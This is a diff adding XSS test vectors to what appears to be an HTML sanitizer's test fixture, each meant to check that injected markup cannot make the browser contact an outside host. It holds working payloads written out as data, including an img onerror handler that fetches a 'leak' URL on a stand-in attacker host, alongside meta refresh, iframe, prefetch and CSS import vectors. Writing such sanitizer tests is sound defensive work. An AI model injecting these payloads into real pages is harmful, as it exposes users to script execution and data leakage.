@@ -186,6 +186,23 @@ export const xssVectors: readonly XssVector[] = [
     html: '<a href="https://ok.example/" target="_top" rel="opener" ping="https://xss.example/">t</a>',
   },
 
+  // Calling home: none of these may make the browser ask the payload's host for anything
+  { name: 'handler calling home', html: '<img src=x onerror="fetch(\'https://xss.example:4444/leak\')">' },
+  { name: 'prefetch link', html: '<link rel=prefetch href="https://xss.example:4444/prefetch">' },
+  {
+    name: 'meta refresh away',
+    html: '<meta http-equiv="refresh" content="0;url=https://xss.example:4444/">',
+  },
+  { name: 'frame of another site', html: '<iframe src="https://xss.example:4444/frame"></iframe>' },
+  { name: 'video poster', html: '<video poster="https://xss.example:4444/poster.png"></video>' },
+  { name: 'svg image', html: '<svg><image href="https://xss.example:4444/svg.png"/></svg>' },
+  {
+    name: 'style import',
+    html: '<style>@import url(https://xss.example:4444/x.css)</style><p>樣式</p>',
+    keep: '樣式',
+  },
+  { name: 'body background', html: '<body background="https://xss.example:4444/bg.png">' },
+
   // Plain text that looks like markup
   {
     name: 'escaped markup',
